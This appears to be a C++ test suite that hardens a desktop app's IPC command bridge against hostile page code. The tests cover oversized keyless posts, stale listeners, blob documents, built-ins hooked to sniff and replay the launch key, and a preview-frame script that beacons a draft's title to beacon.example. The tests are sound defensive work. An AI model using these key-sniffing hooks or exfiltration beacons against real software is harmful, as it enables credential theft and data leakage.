// The command bridge under attack from code in its own window: bodies sent
// without the key, listeners left over from an earlier page, blob documents
// and page code that hooks the built-ins the bridge uses. The real router,
// plugins and page scripts, in the real window.
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <sstream>
#include <string>

#include <nlohmann/json.hpp>

#include "app/app_config.h"
#include "app/startup.h"
#include "fakes/recording_services.h"
#include "plugins/plugin_host.h"
#include "window/window_harness.h"

namespace {

using namespace quirelle;
using namespace quirelle::testing;
using nlohmann::json;

constexpr const char* kPage = R"(<!doctype html>
<html lang="en-GB"><head><meta charset="utf-8"><title>Hardening fixture</title>
<script>window.pageLoads = (window.pageLoads || 0) + 1;</script>
</head><body></body></html>)";

constexpr const char* kPageUrl = "quirelle://localhost/hard/index.html";

const std::filesystem::path kRepo = std::filesystem::path(__FILE__).parent_path() / "../../..";

std::string source_file(const std::string& relative) {
  std::ifstream in(kRepo / relative, std::ios::binary);
  std::ostringstream bytes;
  bytes << in.rdbuf();
  return bytes.str();
}

/// A field of /proc/self/status in KiB (VmRSS, VmHWM), or -1.
long status_kib(const std::string& field) {
  std::ifstream in("/proc/self/status");
  std::string line;
  while (std::getline(in, line)) {
    if (line.rfind(field + ":", 0) == 0) return std::stol(line.substr(field.size() + 1));
  }
  return -1;
}

/// Starts a new peak-memory measurement (VmHWM back to the current VmRSS).
bool reset_peak_memory() {
  std::ofstream out("/proc/self/clear_refs");
  out << "5";
  out.flush();
  return static_cast<bool>(out);
}

struct HardenedBridge : ::testing::Test {
  static inline std::unique_ptr<assets::OwnedAssetTable> table;
  static inline std::unique_ptr<TempDir> home;
  static inline FakeOpener opener;
  static inline FakeSaveDialog dialog;
  static inline FakeClipboard clipboard;
  static inline FakeUserFolders folders;
  static inline std::unique_ptr<FileWriter> writer;
  static inline std::unique_ptr<PluginHost> host;
  static inline std::unique_ptr<Window> window;

  static void SetUpTestSuite() {
    // The live preview's document module, served at its own path as the page bundles it.
    table = fixture_table({{"/hard/index.html", kPage},
                           {"/app/editor/preview-document.js", source_file("app/editor/preview-document.js")},
                           {"/src/shared/markup.js", source_file("src/shared/markup.js")},
                           {"/src/shared/escape.js", source_file("src/shared/escape.js")}});
    home = std::make_unique<TempDir>();
    std::filesystem::create_directories(home->path / "Documents");
    folders.home_dir = home->path.string();
    folders.folders = {{UserFolder::document, (home->path / "Documents").string()}};
    writer = make_posix_file_writer();
    host = std::make_unique<PluginHost>(
        PluginServices{&opener, &dialog, &clipboard, writer.get(), &folders, nullptr, "WebKitGTK"});
    ASSERT_TRUE(prepare_host(*host));
    const app::AppConfig config = app::build_app_config().value();
    app::PluginContext plugins;
    plugins.host = host.get();
    ASSERT_TRUE(app::register_plugins(app::plugin_table(), plugins));
    ASSERT_TRUE(finish_host(*host, config, plugins));
    WindowOptions o = app::main_window_options(config, plugins, table->table);
    o.url = kPageUrl;
    o.data_dir.clear();
    o.cache_dir.clear();
    auto made = make_window(std::move(o));
    ASSERT_TRUE(made.ok()) << made.error().message;
    window = std::move(made).value();
    attach_window(*host, *window);
    ASSERT_TRUE(wait_for_load(*window));
  }
  static void TearDownTestSuite() {
    window.reset();
    host.reset();
    table.reset();
    home.reset();
  }
  void SetUp() override { ASSERT_TRUE(window); }

  static json eval(const std::string& body, std::chrono::seconds timeout = std::chrono::seconds(20)) {
    const auto text = page_eval(*window, body, timeout);
    if (!text) return json("<no answer>");
    return json::parse(*text, nullptr, false);
  }

  static void reload() {
    webkit_web_view_load_uri(web_view(*window), kPageUrl);
    ASSERT_TRUE(wait_for_load(*window));
  }
};

TEST_F(HardenedBridge, KeylessBodiesAreRefusedWithoutBeingRead) {
  // WebKit itself hands the shell copies of a request's body before any
  // handler runs, and frees them once the request is answered. What the shell
  // adds is measured against that: a large body posted to a page (where the
  // shell reads nothing) is the yardstick for the same body posted to the
  // bridge without the key, from the page and from a sandboxed frame.
  constexpr long kBodyMiB = 48;
  constexpr long kMarginKiB = 16 << 10;
  const std::string size = std::to_string(kBodyMiB) + " << 20";
  const auto peak_while = [](const std::string& script) -> std::pair<json, long> {
    if (!reset_peak_memory()) return {json("no peak reset"), -1};
    const long before = status_kib("VmHWM");
    json got = eval(script, std::chrono::seconds(90));
    return {std::move(got), status_kib("VmHWM") - before};
  };
  const std::string post = "fetch(ADDRESS, {method: 'POST', headers: {'Content-Type': 'application/octet-stream'}, "
                           "body: new Uint8Array(" + size + ")}).then(r => r.status, e => 'failed: ' + e.message)";
  const auto at = [&](const std::string& address) {
    std::string script = post;
    script.replace(script.find("ADDRESS"), 7, "'" + address + "'");
    return script;
  };
  const auto [page, yardstick] = peak_while("return await " + at("/hard/index.html"));
  ASSERT_EQ(page, 200);
  ASSERT_GT(yardstick, 0);

  const auto [top, top_peak] = peak_while("return await " + at("/__ipc/plugin%3Afs%7Cwrite_file"));
  EXPECT_EQ(top, 403);
  EXPECT_LT(top_peak, yardstick + kMarginKiB) << "from the page: " << top_peak / 1024 << " MiB against "
                                               << yardstick / 1024 << " MiB for a page";

  const auto [framed, framed_peak] = peak_while(R"(
    const frame = document.createElement('iframe');
    frame.sandbox = 'allow-scripts';
    frame.srcdoc = `<script>)" + at("quirelle://localhost/__ipc/plugin%3Afs%7Cwrite_file") + R"(
      .then(status => parent.postMessage(status, '*'))<\/script>`;
    const answer = new Promise(resolve => addEventListener('message', e => resolve(e.data), {once: true}));
    document.body.append(frame);
    const status = await answer;
    frame.remove();
    return status)");
  // Refused; a frame of another origin sees the refusal as a failed load.
  EXPECT_TRUE(framed == 403 || framed == "failed: Load failed") << framed;
  EXPECT_LT(framed_peak, yardstick + kMarginKiB) << "from a frame: " << framed_peak / 1024 << " MiB against "
                                                 << yardstick / 1024 << " MiB for a page";
}

TEST_F(HardenedBridge, ALargeFileWriteArrivesWholeInPieces) {
  const auto target = home->path / "Documents" / "export.bin";
  const auto got = eval(R"(
    const bytes = new Uint8Array(12 << 20);
    for (let i = 0; i < bytes.length; i++) bytes[i] = (i * 31 + (i >> 20)) & 255;
    await __QUIRELLE__.fs.writeFile()" + json(target.string()).dump() + R"(, bytes);
    return bytes.length)",
                        std::chrono::seconds(90));
  EXPECT_EQ(got, 12 << 20);
  std::ifstream in(target, std::ios::binary);
  std::string written((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
  ASSERT_EQ(written.size(), std::size_t{12} << 20);
  std::size_t wrong = 0;
  for (std::size_t i = 0; i < written.size(); ++i) {
    wrong += static_cast<unsigned char>(written[i]) != ((i * 31 + (i >> 20)) & 255);
  }
  EXPECT_EQ(wrong, 0u);
}

TEST(BridgeBodyLimit, ABodyPastTheBoundIsRefusedAndOneAtItIsRead) {
  auto table = fixture_table();
  std::vector<std::size_t> sizes;
  app::PluginContext plugins;
  plugins.ipc_handler = [&sizes](IpcRequest request, IpcResponder respond) {
    sizes.push_back(request.body.size());
    respond(IpcResponse{200, "application/json", "null", {}});
  };
  const app::AppConfig config = app::build_app_config().value();
  WindowOptions o = app::main_window_options(config, plugins, table->table);
  o.data_dir.clear();
  o.cache_dir.clear();
  o.ipc_body_limit = 3 << 20;
  auto made = make_window(std::move(o));
  ASSERT_TRUE(made.ok()) << made.error().message;
  auto window = std::move(made).value();
  ASSERT_TRUE(wait_for_load(*window));
  EXPECT_EQ(page_eval(*window, R"(
    const post = n => fetch('/__ipc/test|size', {method: 'POST', headers: {'Content-Type': 'application/octet-stream'},
                                                 body: new Uint8Array(n)}).then(r => r.status);
    return [await post(3 << 20), await post((3 << 20) + 1), await post(0)])"),
            "[200,413,200]");
  EXPECT_EQ(sizes, (std::vector<std::size_t>{3u << 20, 0}));
}

TEST_F(HardenedBridge, AListenerOfAnEarlierPageNeverReachesTheNextOne) {
  EXPECT_EQ(eval(R"(
    await __QUIRELLE__.event.listen('studio:old', () => {});
    return window.pageLoads)"),
            1);
  reload();
  // The new page's first callback: before, it took the id the old listener held.
  EXPECT_EQ(eval(R"(
    window.got = [];
    await __QUIRELLE__.event.listen('studio:new', e => got.push([e.event, e.payload]));
    return window.pageLoads)"),
            1);
  host->events->emit("studio:old", json{{"from", "old"}});
  host->events->emit("studio:new", json{{"from", "new"}});
  ASSERT_TRUE(spin_until([] { return eval("return window.got.length") != 0; }));
  EXPECT_EQ(eval("await new Promise(r => setTimeout(r, 0)); return window.got"),
            json::parse(R"([["studio:new",{"from":"new"}]])"));
}

TEST_F(HardenedBridge, BlobDocumentsOpenNeitherInAFrameNorInTheWindow) {
  const auto framed = eval(R"(
    const html = '<script>parent.postMessage({bridge: typeof window.__QUIRELLE_INTERNALS__, ' +
                 'parentBridge: typeof parent.__QUIRELLE_INTERNALS__}, "*")<\/script>';
    const url = URL.createObjectURL(new Blob([html], {type: 'text/html'}));
    const frame = document.createElement('iframe');
    const message = new Promise(resolve => addEventListener('message', e => resolve(e.data), {once: true}));
    // A refused frame loads nothing and says nothing; give a loaded one ample time to speak.
    const settled = new Promise(resolve => setTimeout(() => resolve('no message'), 1500));
    frame.src = url;
    document.body.append(frame);
    const answer = await Promise.race([message, settled]);
    frame.remove();
    return answer)");
  EXPECT_EQ(framed, "no message");

  eval(R"(
    const url = URL.createObjectURL(new Blob(['<title>blob</title>'], {type: 'text/html'}));
    setTimeout(() => { location.href = url }, 0);
    return 0)");
  spin_until([] { return webkit_web_view_is_loading(web_view(*window)); }, std::chrono::seconds(2));
  ASSERT_TRUE(wait_for_load(*window));
  EXPECT_STREQ(webkit_web_view_get_uri(web_view(*window)), kPageUrl);
  EXPECT_EQ(eval("return document.title"), "Hardening fixture");
}

TEST_F(HardenedBridge, HookedBuiltInsNeverSeeTheLaunchKey) {
  const auto got = eval(R"(
    const seen = [];
    const grab = v => { if (typeof v === 'string' && /^[0-9a-f]{64}$/.test(v)) seen.push(v) };
    const grabAll = value => {
      try {
        if (value && typeof value === 'object') {
          if (typeof value.forEach === 'function' && value instanceof Headers) value.forEach(v => grab(v));
          else for (const k of Object.keys(value)) grab(String(value[k]));
        }
      } catch {}
    };
    const restore = [];
    const hook = (owner, name, wrap) => {
      const original = owner[name];
      restore.push(() => { owner[name] = original });
      owner[name] = wrap(original);
    };
    for (const name of ['set', 'append']) {
      hook(Headers.prototype, name, f => function (n, v) { grab(v); return f.call(this, n, v) });
    }
    hook(window, 'fetch', f => function (input, init) { grabAll(init && init.headers); return f.call(this, input, init) });
    hook(JSON, 'stringify', f => function (...args) { grabAll(args[0]); return f.apply(this, args) });
    // Dictionary members the page did not set are looked up on Object.prototype.
    for (const name of ['integrity', 'keepalive', 'mode', 'priority', 'redirect', 'referrer', 'signal', 'window']) {
      Object.defineProperty(Object.prototype, name, {
        configurable: true,
        get () { grabAll(this.headers); return undefined }
      });
      restore.push(() => { delete Object.prototype[name] });
    }
    let name;
    try {
      name = await __QUIRELLE__.app.getName();
    } finally {
      for (const undo of restore.reverse()) undo();
    }
    let replayed = null;
    if (seen.length) {
      replayed = await fetch('/__ipc/plugin%3Aapp%7Cname', {method: 'POST', headers: {'X-Quirelle-Key': seen[0]}})
        .then(r => r.status);
    }
    return {name, seen: seen.length, replayed})");
  EXPECT_EQ(got["name"], "Quirelle");
  EXPECT_EQ(got["seen"], 0) << "a replayed key answered " << got["replayed"];
}

// The live preview's frame as the editor builds it: a post script there can
// neither reach an outside host nor the command bridge, and its large bodies
// never leave the frame.
TEST_F(HardenedBridge, ThePreviewFrameReachesNothingThePostDoesNotShow) {
  constexpr long kMarginKiB = 40 << 10;
  ASSERT_TRUE(reset_peak_memory());
  const long before = status_kib("VmHWM");
  const auto got = eval(R"(
    const { previewDocument, PREVIEW_SANDBOX } = await import('/app/editor/preview-document.js');
    const script = `<div id="probe"></div><script>
      const out = { violations: [] };
      document.addEventListener('securitypolicyviolation', e => out.violations.push(e.effectiveDirective));
      const tries = [
        fetch('https://api.github.com/user').then(() => 'answered', () => 'refused'),
        ...[1, 2, 3].map(() => fetch('quirelle://localhost/__ipc/plugin%3Afs%7Cwrite_file', {
          method: 'POST', headers: {'Content-Type': 'application/octet-stream'}, body: new Uint8Array(48 << 20)
        }).then(r => r.status, () => 'refused'))
      ];
      new Image().src = 'https://beacon.example/b.gif?draft=' + encodeURIComponent(document.title);
      Promise.all(tries).then(results => setTimeout(() => parent.postMessage({ results, ...out }, '*'), 200));
    <\/script>`;
    const frame = document.createElement('iframe');
    frame.setAttribute('sandbox', PREVIEW_SANDBOX);
    frame.srcdoc = previewDocument({ bodyHtml: '<p>Unpublished</p>' + script, theme: 'dark', title: 'Draft', css: '' });
    const message = new Promise(resolve => addEventListener('message', e => resolve(e.data), {once: true}));
    document.body.append(frame);
    const answer = await message;
    frame.remove();
    return answer)",
                        std::chrono::seconds(60));
  const long peak = status_kib("VmHWM");
  EXPECT_EQ(got["results"], json({"refused", "refused", "refused", "refused"}));
  const auto& seen = got["violations"];
  EXPECT_NE(std::find(seen.begin(), seen.end(), "connect-src"), seen.end()) << seen;
  EXPECT_NE(std::find(seen.begin(), seen.end(), "img-src"), seen.end()) << seen;
  EXPECT_LT(peak - before, kMarginKiB) << "peak resident memory grew by " << (peak - before) / 1024 << " MiB";
}

}  // namespace
